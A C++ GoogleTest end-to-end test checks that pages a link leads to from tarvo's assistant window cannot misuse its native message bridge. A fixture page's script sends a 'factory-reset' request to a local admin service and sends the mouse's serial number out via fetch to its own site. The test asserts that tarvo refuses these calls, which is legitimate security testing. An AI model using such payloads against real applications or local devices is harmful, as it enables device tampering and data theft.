// The assistant window of the real tarvo, opened by the search key of the virtual mouse, against
// local stand-ins: the assistant's own page is answered, while another site that a link inside
// the assistant leads to cannot make tarvo's network client reach a service on this computer.
#include "TarvoProcess.h"
#include "Wait.h"
#include "peers/AssistantPagePeer.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QNetworkProxy>
#include <QProcess>
#include <QTemporaryDir>
#include <gtest/gtest.h>

namespace {

// The engine's first start takes a while on a loaded machine.
constexpr int kTimeoutMs = 90000;
constexpr auto kSearchKey = "65";

// tarvo with virtual devices in a session of its own, and its log.
class Tarvo {
public:
    Tarvo(const QTemporaryDir &dir, const QString &assistantUrl) : m_dir(dir) {
        QProcessEnvironment env = isolatedSession(dir);
        env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("offscreen"));
        env.insert(QStringLiteral("TARVO_KEYSTROKES"), QStringLiteral("dry"));
        env.insert(QStringLiteral("TARVO_ASSISTANT_URL"), assistantUrl);
        env.insert(QStringLiteral("TARVO_ASSISTANT_KEY"), QStringLiteral("GMIWJYEFBMKBVGDSQQJFBG"));
        m_process.setProcessEnvironment(env);
        m_process.setProcessChannelMode(QProcess::MergedChannels);
        m_process.start(tarvoPath(), {QStringLiteral("--virtual-devices=") + socketPath()});
    }
    ~Tarvo() {
        m_process.terminate();
        if (!m_process.waitForFinished(20000)) {
            m_process.kill();
            m_process.waitForFinished(5000);
        }
    }

    QString socketPath() const { return m_dir.filePath(QStringLiteral("devices.sock")); }
    QString log() const {
        const QDir logs(m_dir.filePath(QStringLiteral("xdg_data_home/Tarvo/Documents/Log")));
        QString text;
        for (const QString &name : logs.entryList({QStringLiteral("*.log")}, QDir::Files)) {
            QFile file(logs.filePath(name));
            if (file.open(QIODevice::ReadOnly))
                text += QString::fromUtf8(file.readAll());
        }
        return text;
    }
    QProcess &process() { return m_process; }

private:
    const QTemporaryDir &m_dir;
    QProcess m_process;
};

// The virtual mouse, as a receiver attached to tarvo's socket.
class Mouse {
public:
    explicit Mouse(const QString &socket) {
        m_process.setProcessChannelMode(QProcess::MergedChannels);
        m_process.start(QStringLiteral(TARVO_MOUSE_SIM), {QStringLiteral("--socket"), socket});
    }
    ~Mouse() {
        m_process.closeWriteChannel();
        if (!m_process.waitForFinished(10000))
            m_process.kill();
    }
    void command(const QByteArray &line) { m_process.write(line + '\n'); }
    bool saw(const QString &text) {
        return waitUntil(
            [&] {
                m_output += QString::fromUtf8(m_process.readAll());
                return m_output.contains(text);
            },
            kTimeoutMs);
    }
    const QString &output() const { return m_output; }

private:
    QProcess m_process;
    QString m_output;
};

} // namespace

TEST(AssistantEndToEnd, PageALinkLedToCannotMakeTarvoReachTheUsersOwnServices) {
    if (!QFileInfo::exists(tarvoPath()))
        GTEST_SKIP() << "tarvo is not built";
    QNetworkProxy::setApplicationProxy(QNetworkProxy::NoProxy);

    // A service of this computer (a printer's or router's admin page), the assistant, and
    // another site, each on its own loopback port and so its own origin.
    AssistantPagePeer service;
    AssistantPagePeer assistant;
    AssistantPagePeer other;
    ASSERT_TRUE(service.isListening() && assistant.isListening() && other.isListening());
    const QString admin = service.baseUrl() + QStringLiteral("/admin");

    // The assistant asks for the device, reports the answer to its site, then a link leads away.
    assistant.serve(QString::fromLatin1(AssistantPagePeer::kPagePath),
                    {200,
                     "text/html; charset=utf-8",
                     {},
                     QStringLiteral(R"(<!DOCTYPE html><html><body>
<a id="away" href="%1/away.html">away</a>
<script>
window.deviceAnswer = function (reply) {
    fetch('/answered?code=' + reply.code).then(function () { document.getElementById('away').click(); });
};
window.webkit.messageHandlers.CefViewQuery.postMessage({ request: 'getSn', onSuccess: 'deviceAnswer' });
</script></body></html>)")
                         .arg(other.baseUrl())
                         .toUtf8()});
    other.serve(QStringLiteral("/away.html"), {200,
                                               "text/html; charset=utf-8",
                                               {},
                                               QStringLiteral(R"(<!DOCTYPE html><html><body>
<script>
window.leak = function (reply) { fetch('/leaked?sn=' + reply.data); };
var post = window.webkit.messageHandlers.PlaySound.postMessage;
post({ data: { url: '%1', headers: { 'X-Admin': 'factory-reset' } }, ids: [1] });
post('%1?get=1');
window.webkit.messageHandlers.CefViewQuery.postMessage({ request: 'getSn', onSuccess: 'leak' });
</script></body></html>)")
                                                   .arg(admin)
                                                   .toUtf8()});

    QTemporaryDir dir;
    Tarvo tarvo(dir, assistant.pageUrl());
    ASSERT_TRUE(waitUntil([&] { return QFileInfo::exists(tarvo.socketPath()); }, kTimeoutMs))
        << qPrintable(tarvo.log()) << tarvo.process().readAll().constData();
    Mouse mouse(tarvo.socketPath());
    mouse.command("attach kind=6");
    ASSERT_TRUE(mouse.saw(QStringLiteral("request device info"))) << qPrintable(mouse.output());
    mouse.command("device battery=80 dpi=46 led=1 type=6 devnum=1 sn=0123456789ab");
    mouse.command(QByteArray("press ") + kSearchKey);

    // The assistant's own page is answered and leads to the other site.
    ASSERT_TRUE(
        waitUntil([&] { return assistant.paths().contains(QStringLiteral("/answered?code=0")); }, kTimeoutMs))
        << qPrintable(tarvo.log());
    ASSERT_TRUE(waitUntil([&] { return other.paths().contains(QStringLiteral("/away.html")); }, kTimeoutMs))
        << qPrintable(tarvo.log());

    // The other site's query comes after its downloads: once it is refused, the service must
    // have had nothing, and the other site no serial number.
    const auto refused = [&](const char *name) {
        return tarvo.log().contains(QStringLiteral("refused: %1 from a page other than the assistant")
                                        .arg(QString::fromLatin1(name)));
    };
    ASSERT_TRUE(
        waitUntil([&] { return refused("CefViewQuery") || !service.requests().isEmpty(); }, kTimeoutMs))
        << qPrintable(tarvo.log());
    EXPECT_TRUE(service.requests().isEmpty()) << service.requests().first().method.constData() << " "
                                              << qPrintable(service.requests().first().path);
    EXPECT_TRUE(refused("PlaySound")) << qPrintable(tarvo.log());
    EXPECT_EQ(tarvo.log().count(QStringLiteral("refused: PlaySound")), 1);
    EXPECT_TRUE(other.paths().filter(QStringLiteral("/leaked")).isEmpty());
    EXPECT_EQ(tarvo.process().state(), QProcess::Running);
}
